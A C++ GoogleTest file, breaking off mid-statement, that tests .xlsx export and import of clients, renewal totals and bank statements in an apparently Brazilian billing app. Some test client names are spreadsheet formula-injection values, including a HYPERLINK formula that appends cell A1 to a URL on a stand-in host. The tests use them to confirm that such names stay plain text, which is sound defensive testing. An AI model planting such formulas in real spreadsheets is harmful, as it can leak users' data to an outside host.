// Workbooks (.xlsx) in the clients import and in the exports, checked by independent
// readers: openpyxl (Debian's python3-openpyxl) and, when installed, LibreOffice.
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <set>
#include <string>

#include "ambiente_operacoes.h"
#include "caminhos.h"
#include "ferramenta.h"
#include "storage/arquivos.h"
#include "xlsx_de_teste.h"

using namespace vencora;
namespace fs = std::filesystem;

namespace teste_planilha_xlsx {

// Joined directly to a file name, so the trailing slash has to stay. The helper scripts and the
// sample CSV are both found through it.
const std::string kPlanilhas = pasta_de_casos() + "/planilhas/";
// Debian's own Python, the one its python3-openpyxl is for (under Wine the tool's
// folder is added by rodar_ferramenta).
#ifdef _WIN32
const std::string kPython = "python3";
#else
// The absolute path bypasses PATH: a python3 found earlier there, such as a virtual environment's,
// may lack openpyxl, and the tests would then skip.
const std::string kPython = "/usr/bin/python3";
#endif

// The tool runs once per test program and the static keeps the answer. Output that doesn't begin
// with "sim", an import error's for instance, counts as not installed, so the tests that need it
// skip instead of failing.
bool tem_openpyxl() {
  static const bool tem = rodar_ferramenta(kPython, {"-c", "import openpyxl; print('sim')"}).find("sim") == 0;
  return tem;
}
// Not under Wine: its profile folder is given as an address the tool can't translate.
bool tem_libreoffice() {
#ifdef _WIN32
  return false;
#endif
  // Asks the shell whether soffice is on PATH without starting it, since starting it is slow; the
  // answer is kept like the one for openpyxl.
  static const bool tem = rodar_ferramenta("sh", {"-c", "command -v soffice >/dev/null && echo sim"}).find("sim") == 0;
  return tem;
}

// What openpyxl reads in the workbook (tests/casos/planilhas/ler_xlsx.py).
Json pelo_openpyxl(const fs::path& arquivo) {
  // The script prints its findings as JSON on its output. Anything else printed there makes parse
  // throw, which fails the test at this call.
  const std::string saida = rodar_ferramenta(kPython, {kPlanilhas + "ler_xlsx.py", texto_do_caminho(arquivo)});
  return Json::parse(saida);
}

// Finds a cell by its reference, such as "B3", and gives a null Json when the sheet has no such
// cell. Indexing that null directly in an expectation yields another null, so the comparison
// fails; a const copy of it throws when indexed, so test it with is_null first.
Json celula(const Json& aba, const std::string& ref) {
  for (const auto& c : aba["celulas"])
    if (c["ref"] == ref) return c;
  return nullptr;
}

// The sheet as CSV by LibreOffice (its own reader): comma-separated, UTF-8.
std::string pelo_libreoffice(const fs::path& arquivo, const fs::path& pasta) {
  // A profile inside the test's own folder keeps the conversion away from the user's LibreOffice
  // settings and from an instance already running. In the filter options, 44 and 34 are the
  // character codes of the comma and the double quote.
  rodar_ferramenta("soffice", {"--headless", "-env:UserInstallation=file://" + texto_do_caminho(pasta / "perfil"),
                               "--convert-to", "csv:Text - txt - csv (StarCalc):44,34,76", "--outdir",
                               texto_do_caminho(pasta / "lo"), texto_do_caminho(arquivo)});
  // LibreOffice names the result after the source's stem: Clientes.XLSX becomes lo/Clientes.csv.
  return ler_arquivo(pasta / "lo" / (arquivo.stem().string() + ".csv"));
}

struct XlsxNasPlanilhas : ::testing::Test, AmbienteOperacoes {
  // Ids filled in by SetUp, for tests to link clients to the plan and the supplier and to check
  // those links.
  long long basico = 0, distribuidora = 0;

  void SetUp() override {
    // The supplier goes in before the plan because the plan's row refers to its id.
    distribuidora = *banco.executar("INSERT INTO fornecedores (nome, custo) VALUES ('Distribuidora X', 12)").ultimo_id;
    basico = *banco
                  .executar("INSERT INTO planos (nome, valor, ciclo_tipo, ciclo_qtd, fornecedor_id) VALUES "
                            "('Básico', 35, 'mensal', 1, $1)",
                            Json::array({distribuidora}))
                  .ultimo_id;
  }
  // Registers a client through the application's own operation, not by SQL, and returns its id. A
  // test names only the fields it cares about; the rest come from the defaults here.
  long long cadastrar(Json dados) {
    Json base = {{"telefone", ""}, {"email", ""}, {"cpf_cnpj", ""}, {"plano_id", nullptr}, {"fornecedor_id", nullptr},
                 {"valor", 0}, {"custo", 0}, {"ciclo_tipo", "mensal"}, {"ciclo_qtd", 1}, {"vencimento", "2025-04-10"},
                 {"observacao", ""}};
    // Keys in dados replace the defaults, and keys the defaults lack, such as origem and
    // indicado_por, are added.
    base.update(dados);
    return chamar("cadastrar_cliente", base)["id"].get<long long>();
  }
  // The answer to the file dialog must be set before the operation that opens the dialog is
  // called.
  Json escolher(const fs::path& arquivo) {
    plataforma.responder(arquivo);
    return chamar("escolher_planilha_clientes");
  }
  // Names of the entries directly in the folder, subfolders included but not their contents. A
  // set, because directory_iterator gives no fixed order.
  std::set<std::string> arquivos_em(const fs::path& p) {
    std::set<std::string> r;
    for (const auto& e : fs::directory_iterator(p)) r.insert(e.path().filename().string());
    return r;
  }
};

TEST_F(XlsxNasPlanilhas, ExportarClientesComoXlsx) {
  if (!tem_openpyxl()) GTEST_SKIP() << "python3-openpyxl não está instalado";
  // Values that a careless writer would spoil: a name that looks like a formula, a document with a
  // leading zero, quotes and a semicolon in the observation, and amounts with cents.
  cadastrar({{"nome", "=HYPERLINK(\"http://x\")"}, {"telefone", "(044) 09999-1111"}, {"cpf_cnpj", "012.345.678-90"},
             {"plano_id", basico}, {"fornecedor_id", distribuidora}, {"valor", 1234.56}, {"custo", 999999.99},
             {"vencimento", "2026-12-31"}, {"observacao", "Ação às 9h; \"aspas\""}});
  // The phone, plan and supplier stay empty here, to check blank cells, and the cycle is counted
  // in days.
  cadastrar({{"nome", "Ágata"}, {"ciclo_tipo", "dias"}, {"ciclo_qtd", 45}, {"valor", 0.1}});
  // What an export cut short left two hours ago goes; a younger one may be another's.
  for (const char* resto : {"planilha-velha", "planilha-nova"}) {
    fs::create_directory(pasta / resto);
    escrever_arquivo(pasta / resto / "planilha.xlsx", "nomes e telefones");
  }
  // Set after the file is written, since writing would renew its time. Only the workbook inside is
  // made older; its folder keeps the present time, so the age has to be judged by the file.
  fs::last_write_time(pasta / "planilha-velha" / "planilha.xlsx", fs::file_time_type::clock::now() - std::chrono::hours(2));
  // Taken with both leftovers in place and before the export, so the comparison below shows
  // exactly what the export added and removed.
  const auto antes = arquivos_em(pasta.caminho);

  // The extension in capitals must still select the workbook format.
  const fs::path destino = pasta / "saida" / "Clientes.XLSX";
  plataforma.responder(destino);
  EXPECT_EQ(chamar("exportar_clientes")["quantidade"], 2);
  // The first recorded platform call is the save dialog: it suggests a .csv name and lists CSV
  // first, with the workbook as the second filter.
  EXPECT_EQ(plataforma.registro()[0]["detalhe"],
            (Json{{"nome", "clientes.csv"},
                  {"filtros", Json::array({{{"nome", "Planilha CSV"}, {"extensoes", {"csv"}}},
                                           {{"nome", "Planilha XLSX"}, {"extensoes", {"xlsx"}}}})}}));
  // Nothing left behind: not the workbook's folder in the data folder, not a partial file.
  auto com_a_saida = antes;
  // The expected listing is the earlier one plus the destination folder and minus the old
  // leftover; "planilha-nova" must still be there.
  com_a_saida.insert("saida");
  com_a_saida.erase("planilha-velha");
  EXPECT_EQ(arquivos_em(pasta.caminho), com_a_saida);
  EXPECT_EQ(arquivos_em(pasta / "saida"), (std::set<std::string>{"Clientes.XLSX"}));
#ifndef _WIN32
  // Exactly owner read and write: the export holds clients' phones and documents, so neither the
  // group nor others may open it.
  EXPECT_EQ(fs::status(destino).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);
#endif

  const Json livro = pelo_openpyxl(destino);
  ASSERT_EQ(livro["abas"].size(), 1u);
  // A reference into livro, which therefore has to outlive it.
  const Json& aba = livro["abas"][0];
  EXPECT_EQ(aba["nome"], "Clientes");
  EXPECT_EQ(aba["congelado"], "A2");
  // Twelve columns, A to L, and the header plus two clients. The origin and referrer columns are
  // absent because no client here uses them.
  EXPECT_EQ(aba["filtro"], "A1:L3");
  for (const char* ref : {"A1", "G1", "L1"}) EXPECT_EQ(celula(aba, ref)["negrito"], true) << ref;
  EXPECT_EQ(celula(aba, "A1")["valor"], "Nome");
  EXPECT_EQ(celula(aba, "K1")["valor"], "Situação");
  EXPECT_EQ(celula(aba, "A2")["negrito"], false);
  // Sorted by name: "=HYPERLINK…" before "Ágata". A text that looks like a formula stays text.
  const auto e = [&](const std::string& ref, const char* tipo, const Json& valor, const char* formato = "General") {
    const Json c = celula(aba, ref);
    EXPECT_EQ(c["tipo"], tipo) << ref;
    EXPECT_EQ(c["valor"], valor) << ref;
    EXPECT_EQ(c["formato"], formato) << ref;
  };
  e("A2", "s", "=HYPERLINK(\"http://x\")");
  // Compared with what the database holds, so this check doesn't depend on how the phone is
  // formatted when stored.
  e("B2", "s", banco.consultar_um("SELECT telefone FROM clientes WHERE nome LIKE '=%'")["telefone"]);
  e("D2", "s", "012.345.678-90");
  e("E2", "s", "Básico");
  e("F2", "s", "Distribuidora X");
  e("G2", "n", 1234.56, "R$ #,##0.00");
  e("H2", "n", 999999.99, "R$ #,##0.00");
  e("I2", "s", "Mensal");
  // A true date cell: the midnight comes from the reader's date and time value, while the format
  // shows the day only.
  e("J2", "d", "2026-12-31 00:00:00", "dd/mm/yyyy");
  e("K2", "s", "Ativo");
  e("L2", "s", "Ação às 9h; \"aspas\"");
  e("A3", "s", "Ágata");
  e("G3", "n", 0.1, "R$ #,##0.00");
  // Cycles are written in words: one month is "Mensal" and 45 days become "A cada 45 dias".
  e("I3", "s", "A cada 45 dias");
  EXPECT_EQ(celula(aba, "B3"), nullptr);  // no phone: a blank cell, not an empty text
  // Widths follow what is in each column: the long observation's wider than the status.
  EXPECT_GT(aba["larguras"]["L"].get<double>(), aba["larguras"]["K"].get<double>());
  // The longest phone, "(044) 09999-1111", has 16 characters, so a narrower column would cut it.
  EXPECT_GE(aba["larguras"]["B"].get<double>(), 16.0);

  // A second opinion where LibreOffice exists; the checks above stand without it.
  if (tem_libreoffice()) {
    // Fields with a comma or quotes come quoted, with inner quotes doubled, and the empty e-mail
    // shows as two commas in a row. The closing line break in the expected text proves that
    // nothing follows the observation.
    const std::string csv = pelo_libreoffice(destino, pasta.caminho);
    // Its own locale's separators, the format's symbol, the date as the format shows it.
    // A phone that cannot exist (9 digits after the DDD not starting with 9) stays as typed.
    EXPECT_NE(csv.find("\"=HYPERLINK(\"\"http://x\"\")\",(044) 09999-1111,,012.345.678-90,Básico,Distribuidora X,"
                       "\"R$ 1,234.56\",\"R$ 999,999.99\",Mensal,31/12/2026,Ativo,\"Ação às 9h; \"\"aspas\"\"\"\n"),
              std::string::npos)
        << csv;
  }
}

TEST_F(XlsxNasPlanilhas, ExportarRenovacoesDoMesComTotais) {
  if (!tem_openpyxl()) GTEST_SKIP() << "python3-openpyxl não está instalado";
  // Writes the payment straight into the table with the client's and plan's names, so no client
  // has to exist and the date can be freely chosen.
  const auto pagamento = [&](const std::string& data, double valor, double custo, const std::string& cliente) {
    banco.executar(
        "INSERT INTO pagamentos (cliente_nome, plano_nome, data, valor, custo, forma, vencimento_anterior, "
        "vencimento_novo) VALUES ($1, 'Anual', $2, $3, $4, 'pix', '2026-12-01', '2027-01-01')",
        Json::array({cliente, data, valor, custo}));
  };
  pagamento("2026-12-02", 35, 10, "João \"Jô\"");
  pagamento("2026-12-08", 1200, 900.5, "Maria; Souza");
  // Outside the month asked for: if it slipped in, the total would be 1312 instead of 1235.
  pagamento("2026-11-30", 77, 7, "Fora do mês");

  const fs::path destino = pasta / "faturamento.xlsx";
  plataforma.responder(destino);
  EXPECT_EQ(chamar("exportar_faturamento", {{"ano", 2026}, {"mes", 12}})["caminho"], texto_do_caminho(destino));
  EXPECT_EQ(plataforma.registro()[0]["detalhe"]["nome"], "faturamento_2026-12.csv");
  // Copied, not referenced, because the parsed workbook is a temporary that ends with this
  // statement.
  const Json aba = pelo_openpyxl(destino)["abas"][0];
  // A dash between month and year, since a sheet's name can't contain a slash.
  EXPECT_EQ(aba["nome"], "Renovações 12-2026");
  EXPECT_EQ(aba["congelado"], "A2");
  EXPECT_EQ(aba["filtro"], "A1:J3");  // the totals row stays out of the filter
  // The latest payment comes first, so the 8th is in row 2 and the 2nd in row 3.
  EXPECT_EQ(celula(aba, "A2")["valor"], "2026-12-08 00:00:00");
  EXPECT_EQ(celula(aba, "A2")["formato"], "dd/mm/yyyy");
  EXPECT_EQ(celula(aba, "B2")["valor"], "Maria; Souza");
  EXPECT_EQ(celula(aba, "E2")["valor"], "Pix");
  // Value less cost: 1200 - 900.5 = 299.5.
  EXPECT_EQ(celula(aba, "H2")["valor"], 299.5);
  EXPECT_EQ(celula(aba, "H2")["formato"], "R$ #,##0.00");
  EXPECT_EQ(celula(aba, "I3")["valor"], "2026-12-01 00:00:00");
  EXPECT_EQ(celula(aba, "E4")["valor"], "Total");
  EXPECT_EQ(celula(aba, "E4")["negrito"], true);
  // A sum that a sheet program recalculates, with its value there for those that don't.
  EXPECT_EQ(celula(aba, "F4")["valor"], "=SUM(F2:F3)");
  // 1200 + 35 = 1235. The profit total in H4 is 299.5 + 25 = 324.5.
  EXPECT_EQ(celula(aba, "F4")["calculado"], 1235);
  EXPECT_EQ(celula(aba, "H4")["calculado"], 324.5);
  EXPECT_EQ(celula(aba, "H4")["formato"], "R$ #,##0.00");

  // The year's sheet is named after the year; any name but .xlsx is the CSV, byte for byte.
  plataforma.responder(pasta / "ano.xlsx");
  // Month 0 asks for the whole year.
  chamar("exportar_faturamento", {{"ano", 2026}, {"mes", 0}});
  EXPECT_EQ(pelo_openpyxl(pasta / "ano.xlsx")["abas"][0]["nome"], "Renovações 2026");
  // Only the last extension decides, so a name ending in .xlsx.txt gets the CSV.
  plataforma.responder(pasta / "ano.xlsx.txt");
  chamar("exportar_faturamento", {{"ano", 2026}, {"mes", 12}});
  // Three bytes of byte order mark and eleven of text make 14. The literal is split because "D"
  // and "a" are hexadecimal digits and would otherwise be taken into the \xBF escape.
  EXPECT_EQ(ler_arquivo(pasta / "ano.xlsx.txt").substr(0, 14), "\xEF\xBB\xBF" "Data;Client");
}

// Export as a workbook, then import it into an empty database: the same clients.
TEST_F(XlsxNasPlanilhas, IdaEVoltaNumBancoVazio) {
  // Names here begin with =, + and @, and one observation is a lone "-": characters that sheet
  // programs may take as the start of a formula. They must come back unchanged, as must the line
  // breaks and quotes.
  cadastrar({{"nome", "=HYPERLINK(\"http://x/?\"&A1;\"clique\")"}, {"telefone", "(44) 99999-1111"},
             {"email", "a@b.com"}, {"cpf_cnpj", "123.456.789-09"}, {"plano_id", basico},
             {"fornecedor_id", distribuidora}, {"valor", 1000000}, {"custo", 999999.99}, {"vencimento", "2025-03-31"},
             {"observacao", "linha 1\nlinha \"2\"; com ponto e vírgula\n@fim"}});
  cadastrar({{"nome", "+SUM(1)"}, {"ciclo_tipo", "dias"}, {"ciclo_qtd", 45}, {"valor", 0.1}, {"observacao", "-"}});
  const long long pausado = cadastrar({{"nome", "@cmd"}, {"ciclo_qtd", 5}, {"cpf_cnpj", "12.345.678/0001-99"}});
  cadastrar({{"nome", "Élcio Ávila"}, {"ciclo_qtd", 12}, {"telefone", "(44) 3333-2222"}});
  // Paused directly in the database, so that a status other than the default also makes the trip.
  banco.executar("UPDATE clientes SET situacao = 'pausado', pausado_em = '2025-03-10' WHERE id = $1", Json::array({pausado}));
  plataforma.responder(pasta / "clientes.xlsx");
  chamar("exportar_clientes");

  // Compares plans and suppliers by name, because ids may differ between the two databases. The
  // left joins keep clients that have neither.
  const auto campos = [](Banco& b) {
    return b.consultar(
        "SELECT c.nome, c.telefone, c.email, c.cpf_cnpj, p.nome AS plano, f.nome AS fornecedor, c.valor, c.custo, "
        "c.ciclo_tipo, c.ciclo_qtd, c.vencimento, c.dia_base, c.situacao, c.observacao FROM clientes c LEFT JOIN "
        "planos p ON p.id = c.plano_id LEFT JOIN fornecedores f ON f.id = c.fornecedor_id ORDER BY c.nome");
  };
  AmbienteOperacoes vazio;
  vazio.plataforma.responder(pasta / "clientes.xlsx");
  const Json escolhida = vazio.chamar("escolher_planilha_clientes");
  // With a single sheet there is nothing to pick, so the list may be missing or hold one name.
  EXPECT_FALSE(escolhida.contains("abas") && escolhida["abas"].size() > 1);
  const std::string escolha = escolhida["escolha"];
  const Json previa = vazio.chamar("previa_importacao", {{"escolha", escolha}});
  // Only a CSV has a separator; for a workbook the field is empty.
  EXPECT_EQ(previa["separador"], "");
  for (const auto& l : previa["linhas"]) EXPECT_TRUE(l["problemas"].empty()) << l.dump();
  // The database has no plans yet, so criar_planos must be true for "Básico" to be linked. A null
  // mapping leaves the columns as recognised from their titles.
  EXPECT_EQ(vazio.chamar("importar_clientes",
                         {{"escolha", escolha}, {"mapeamento", nullptr}, {"criar_planos", true}, {"incluir_duplicados", false}}),
            (Json{{"importados", 4}, {"ignorados", 0}, {"duplicados", 0}, {"recusados", 0}}));
  EXPECT_EQ(campos(vazio.banco), campos(banco));
}

// The workbook a user brings, written by openpyxl: a cover sheet, the clients on the
// second, another after it.
TEST_F(XlsxNasPlanilhas, ImportarPlanilhaFeitaPeloOpenpyxl) {
  if (!tem_openpyxl()) GTEST_SKIP() << "python3-openpyxl não está instalado";
  // The two date systems of workbooks: the same day's number differs by 1462 between them, so
  // ignoring the setting would shift the due dates by about four years. Both passes expect the
  // same dates.
  for (const char* sistema : {"1900", "1904"}) {
    SCOPED_TRACE(sistema);
    // Without this the second pass would find the first one's clients and count them as
    // duplicates.
    banco.executar("DELETE FROM clientes");
    const fs::path arquivo = pasta / "meus clientes.xlsx";
    rodar_ferramenta(kPython, {kPlanilhas + "criar_xlsx.py", texto_do_caminho(arquivo), sistema});
    ASSERT_TRUE(fs::exists(arquivo));

    // The cover holds no table: the clients' sheet is the one opened, the others offered.
    const Json escolhida = escolher(arquivo);
    EXPECT_EQ(escolhida["nome"], "meus clientes.xlsx");
    EXPECT_EQ(escolhida["abas"], (Json{"Capa", "Clientes ativos", "Planos"}));
    // Sheets are counted from zero, so this is the second one.
    EXPECT_EQ(escolhida["aba"], 1);
    const std::string escolha = escolhida["escolha"];
    Json previa = chamar("previa_importacao", {{"escolha", escolha}});
    std::vector<std::string> titulos;
    for (const auto& c : previa["colunas"]) titulos.push_back(c["titulo"]);
    EXPECT_EQ(titulos, (std::vector<std::string>{"Nome", "Telefone", "Plano", "Valor", "Vencimento", "Observações", "Dobro"}));
    ASSERT_EQ(previa["linhas"].size(), 3u);
    const Json& ana = previa["linhas"][0]["cliente"];
    EXPECT_EQ(ana["nome"], "Ana Júlia");
    EXPECT_EQ(ana["valor"], 40.5);
    EXPECT_EQ(ana["vencimento"], "2026-12-31");
    EXPECT_EQ(ana["observacao"], "ção");
    EXPECT_EQ(previa["linhas"][0]["plano_nome"], "Básico");
    const Json& bruno = previa["linhas"][1]["cliente"];
    EXPECT_EQ(bruno["valor"], 1234.56);
    EXPECT_EQ(bruno["vencimento"], "2025-04-15");
    // The merged plan reaches the row below it.
    EXPECT_EQ(previa["linhas"][1]["plano_nome"], "Básico");
    EXPECT_EQ(previa["linhas"][2]["cliente"]["valor"], 35);
    EXPECT_EQ(previa["linhas"][2]["cliente"]["vencimento"], "2025-05-15");
    EXPECT_EQ(previa["linhas"][2]["cliente"]["observacao"], "00123");  // a text of digits keeps its zeros

    // Another sheet, then back.
    EXPECT_EQ(chamar("escolher_aba_planilha", {{"escolha", escolha}, {"aba", 2}})["aba"], 2);
    previa = chamar("previa_importacao", {{"escolha", escolha}});
    EXPECT_EQ(previa["linhas"][0]["cliente"]["nome"], "Premium");
    // A sheet that can't be used is refused with its name in the message; below, index 3 is past
    // the last of the three sheets, 0 to 2.
    EXPECT_EQ(erro("escolher_aba_planilha", {{"escolha", escolha}, {"aba", 0}}),
              "Aba “Capa”: A planilha está vazia.");
    EXPECT_EQ(erro("escolher_aba_planilha", {{"escolha", escolha}, {"aba", 3}}), "A aba escolhida não existe nesta planilha.");
    chamar("escolher_aba_planilha", {{"escolha", escolha}, {"aba", 1}});
    // After two refusals and a change of sheet, the clients must read as before, with no
    // duplicates, since previews import nothing.
    const Json de_novo = chamar("previa_importacao", {{"escolha", escolha}});
    for (const auto& l : de_novo["linhas"]) EXPECT_TRUE(l["problemas"].empty() && l["duplicado"] == "") << l.dump();
    // No plan needs creating: "Básico" exists from SetUp, and the clients must be linked to that
    // same row, as checked below.
    EXPECT_EQ(chamar("importar_clientes", {{"escolha", escolha}, {"mapeamento", nullptr}, {"criar_planos", false},
                                           {"incluir_duplicados", false}}),
              (Json{{"importados", 3}, {"ignorados", 0}, {"duplicados", 0}, {"recusados", 0}}));
    const Json guardados = banco.consultar("SELECT nome, telefone, plano_id FROM clientes ORDER BY nome");
    // Phones typed as text keep their zeros; one typed as a number keeps every digit.
    EXPECT_EQ(guardados[0]["telefone"], "(44) 99999-0001") << guardados.dump();
    EXPECT_EQ(guardados[1]["telefone"], "(44) 98888-0002") << guardados.dump();
    EXPECT_EQ(guardados[1]["plano_id"], basico);
  }
}

// A workbook calculated and saved by LibreOffice: formulas carry their values.
TEST_F(XlsxNasPlanilhas, ImportarPlanilhaSalvaPeloLibreOffice) {
  // Both tools are needed: openpyxl writes formulas without calculating them, and LibreOffice then
  // stores their results when it saves.
  if (!tem_openpyxl() || !tem_libreoffice()) GTEST_SKIP() << "LibreOffice ou python3-openpyxl não está instalado";
  rodar_ferramenta(kPython, {kPlanilhas + "criar_xlsx.py", texto_do_caminho(pasta / "origem.xlsx"), "1900"});
  // Saved into another folder because the result has the same name as the source.
  rodar_ferramenta("soffice", {"--headless", "-env:UserInstallation=file://" + texto_do_caminho(pasta / "perfil"),
                               "--convert-to", "xlsx:Calc MS Excel 2007 XML", "--outdir", texto_do_caminho(pasta / "lo"),
                               texto_do_caminho(pasta / "origem.xlsx")});
  const Json escolhida = escolher(pasta / "lo" / "origem.xlsx");
  EXPECT_EQ(escolhida["abas"], (Json{"Capa", "Clientes ativos", "Planos"}));
  const Json previa = chamar("previa_importacao", {{"escolha", escolhida["escolha"]}});
  ASSERT_EQ(previa["linhas"].size(), 3u);
  EXPECT_EQ(previa["linhas"][0]["cliente"]["vencimento"], "2026-12-31");
  EXPECT_EQ(previa["linhas"][1]["cliente"]["valor"], 1234.56);
  // The mapping leaves "Dobro" out; its cells are the formulas' values, read as they show.
  Json mapeamento = Json::array();
  for (const auto& c : previa["colunas"]) mapeamento.push_back(c["titulo"] == "Dobro" ? "observacao" : c["campo"]);
  // The observation may come from one column only, so the column that had it is cleared. "Dobro"
  // is the last column, which is why the last entry is spared.
  for (auto& m : mapeamento)
    if (m == "observacao" && &m != &mapeamento.back()) m = "";
  const Json com_dobro = chamar("previa_importacao", {{"escolha", escolhida["escolha"]}, {"mapeamento", mapeamento}});
  // Twice 40.5 is 81, with no decimals shown; twice 1234.56 is 2469,12, with the decimal comma.
  EXPECT_EQ(com_dobro["linhas"][0]["cliente"]["observacao"], "81");
  EXPECT_EQ(com_dobro["linhas"][1]["cliente"]["observacao"], "2469,12");
}

// The statements C6 and PagBank export as workbooks: dates as date cells, amounts as
// numbers, a title merged over the header; read through the same layouts as a CSV.
TEST_F(XlsxNasPlanilhas, ExtratosEmPastaDeTrabalho) {
  LivroDeTeste c6;
  // A cell's s attribute is an index into this list: s="1" picks built-in format 14, a date, and
  // s="2" picks format 4, an amount with two decimals.
  c6.estilos = "<xf numFmtId=\"0\"/><xf numFmtId=\"14\"/><xf numFmtId=\"4\"/>";
  // The shared texts: a cell with t="s" holds an index into this list, counted from zero, so "7"
  // is "Pix recebido de João da Conceição".
  c6.textos = {"<t>Extrato C6</t>", "<t>Data Lançamento</t>", "<t>Tipo</t>", "<t>Detalhe</t>", "<t>Entrada(R$)</t>",
               "<t>Saída(R$)</t>", "<t>Pix recebido</t>", "<t>Pix recebido de João da Conceição</t>",
               "<t>Pix enviado</t>", "<t>Pix enviado para Loja</t>"};
  // Builds one cell; extra carries its attributes and has to begin with a space.
  const auto c = [](const std::string& ref, const std::string& v, const char* extra = "") {
    return "<c r=\"" + ref + "\"" + extra + "><v>" + v + "</v></c>";
  };
  // Row 2 is missing on purpose: the header is in row 3 and the entries in rows 4 and 5. The
  // second entry has no cell in column D, while the first has a zero in column E.
  c6.abas = {{"Extrato",
              "<sheetData><row r=\"1\">" + c("A1", "0", " t=\"s\"") + "</row><row r=\"3\">" + c("A3", "1", " t=\"s\"") +
                  c("B3", "2", " t=\"s\"") + c("C3", "3", " t=\"s\"") + c("D3", "4", " t=\"s\"") + c("E3", "5", " t=\"s\"") +
                  "</row><row r=\"4\">" + c("A4", "45964", " s=\"1\"") + c("B4", "6", " t=\"s\"") + c("C4", "7", " t=\"s\"") +
                  c("D4", "35", " s=\"2\"") + c("E4", "0", " s=\"2\"") + "</row><row r=\"5\">" + c("A5", "45966", " s=\"1\"") +
                  c("B5", "8", " t=\"s\"") + c("C5", "9", " t=\"s\"") + c("E5", "49.9", " s=\"2\"") +
                  "</row></sheetData><mergeCells><mergeCell ref=\"A1:E1\"/></mergeCells>"}};
  plataforma.responder(pasta / "extrato c6.xlsx");
  escrever_arquivo(pasta / "extrato c6.xlsx", c6.bytes(pasta.caminho));
  Json r = chamar("escolher_extrato");
  EXPECT_EQ(r["formato"], "XLSX");
  EXPECT_EQ(r["banco"], "C6");
  ASSERT_EQ(r["lancamentos"].size(), 2u) << r.dump();
  // Day number 45964 in the 1900 system is 3 November 2025.
  EXPECT_EQ(r["lancamentos"][0]["data"], "2025-11-03");
  EXPECT_EQ(r["lancamentos"][0]["valor"], 35);
  EXPECT_EQ(r["lancamentos"][0]["pagador"], "João da Conceição");
  // The row's number in the sheet, not its position among the entries, so the gap at row 2 counts.
  EXPECT_EQ(r["lancamentos"][0]["linha"], 4);
  // Money out becomes a negative amount: 49.9 in the "Saída" column gives -49.9.
  EXPECT_EQ(r["lancamentos"][1]["valor"], -49.9);
  EXPECT_EQ(plataforma.registro()[0]["detalhe"]["filtros"][0]["extensoes"], (Json{"ofx", "csv", "txt", "xlsx"}));

  // Refused in the statement's words when the workbook is an old .xls.
  escrever_arquivo(pasta / "antigo.xls", "\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1" + std::string(600, '\0'));
  plataforma.responder(pasta / "antigo.xls");
  EXPECT_EQ(erro("escolher_extrato", Json::object()),
            "Este arquivo é uma planilha no formato antigo .xls, que não é lido. No seu programa de planilhas, use "
            "“Salvar como” → .xlsx e escolha o arquivo salvo.");
}

TEST_F(XlsxNasPlanilhas, ArquivosRecusadosNaEscolha) {
  const fs::path xls = pasta / "antiga.xls";
  escrever_arquivo(xls, "\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1" + std::string(600, '\0'));
  // A well-formed workbook whose only sheet has no rows, so the message is about the content and
  // not the format.
  LivroDeTeste vazio;
  vazio.abas = {{"Vazia", "<sheetData/>"}};
  escrever_arquivo(pasta / "vazia.xlsx", vazio.bytes(pasta.caminho));
  struct Caso {
    fs::path arquivo;
    std::string erro;
  } casos[] = {
      {xls, "Este arquivo é uma planilha no formato antigo .xls, que não é lido. No seu programa de planilhas, use "
            "“Salvar como” → .xlsx e escolha o arquivo salvo."},
      {pasta / "vazia.xlsx", "A planilha está vazia."},
  };
  for (const auto& c : casos) {
    plataforma.responder(c.arquivo);
    EXPECT_EQ(erro("escolher_planilha_clientes", Json::object()), c.erro);
    // Nothing chosen stays behind for a preview.
    EXPECT_EQ(erro("escolher_aba_planilha", {{"escolha", "x"}, {"aba", 0}}),
              "A planilha escolhida não está mais disponível. Clique em “Importar planilha” de novo.");
  }
  EXPECT_EQ(plataforma.registro()[0]["detalhe"]["filtros"],
            Json::array({{{"nome", "Planilha CSV ou XLSX"}, {"extensoes", {"csv", "xlsx"}}}}));
  // A CSV has no sheets to pick.
  const std::string csv = escolher(kPlanilhas + "telefones.csv")["escolha"];
  // Index 0 is refused as well, because a CSV choice has no sheets at all.
  EXPECT_EQ(erro("escolher_aba_planilha", {{"escolha", csv}, {"aba", 0}}), "Esta planilha não tem abas para escolher.");
}

// Origin and referrer as two more columns once used, read back by openpyxl, and the
// referrer found again when the workbook comes in to an empty file.
TEST_F(XlsxNasPlanilhas, ClientesComOrigemEIndicacaoIdaEVolta) {
  if (!tem_openpyxl()) GTEST_SKIP() << "python3-openpyxl não está instalado";
  // Registered first because the next client needs this id as its referrer.
  const long long ana = cadastrar({{"nome", "Ana Souza"}, {"origem", "Instagram"}});
  cadastrar({{"nome", "Beto Lima"}, {"origem", "Indicação"}, {"indicado_por", ana}});
  cadastrar({{"nome", "Caio Reis"}});
  const fs::path destino = pasta / "clientes.xlsx";
  plataforma.responder(destino);
  chamar("exportar_clientes");
  const Json aba = pelo_openpyxl(destino)["abas"][0];
  // Two columns more than the usual twelve, and the header plus three clients.
  EXPECT_EQ(aba["filtro"], "A1:N4");
  // A null means that the cell must not exist, not that it holds an empty text.
  const std::pair<const char*, Json> esperadas[] = {
      {"M1", "Origem"},    {"N1", "Indicado por"}, {"A2", "Ana Souza"}, {"M2", "Instagram"}, {"N2", nullptr},
      {"A3", "Beto Lima"}, {"M3", "Indicação"},    {"N3", "Ana Souza"}, {"M4", nullptr},     {"N4", nullptr}};
  for (const auto& [ref, valor] : esperadas) {
    const Json c = celula(aba, ref);
    // A missing cell has to be told apart before indexing, because c is const and a const null
    // throws when indexed.
    EXPECT_EQ(c.is_null() ? Json(nullptr) : c["valor"], valor) << ref;
    if (!c.is_null()) EXPECT_EQ(c["tipo"], "s") << ref;
  }
  EXPECT_EQ(celula(aba, "M1")["negrito"], true);

  AmbienteOperacoes vazio;
  vazio.plataforma.responder(destino);
  const std::string escolha = vazio.chamar("escolher_planilha_clientes")["escolha"];
  vazio.chamar("importar_clientes",
               {{"escolha", escolha}, {"mapeamento", nullptr}, {"criar_planos", false}, {"incluir_duplicados", false}});
  // The referrer travels as a name and is linked to the new database's own row, so the table is
  // joined to itself to compare names instead of ids. An origin left blank comes back as an empty
  // text, a missing referrer as null.
  EXPECT_EQ(vazio.banco.consultar("SELECT c.nome, c.origem, i.nome AS quem FROM clientes c LEFT JOIN clientes i ON "
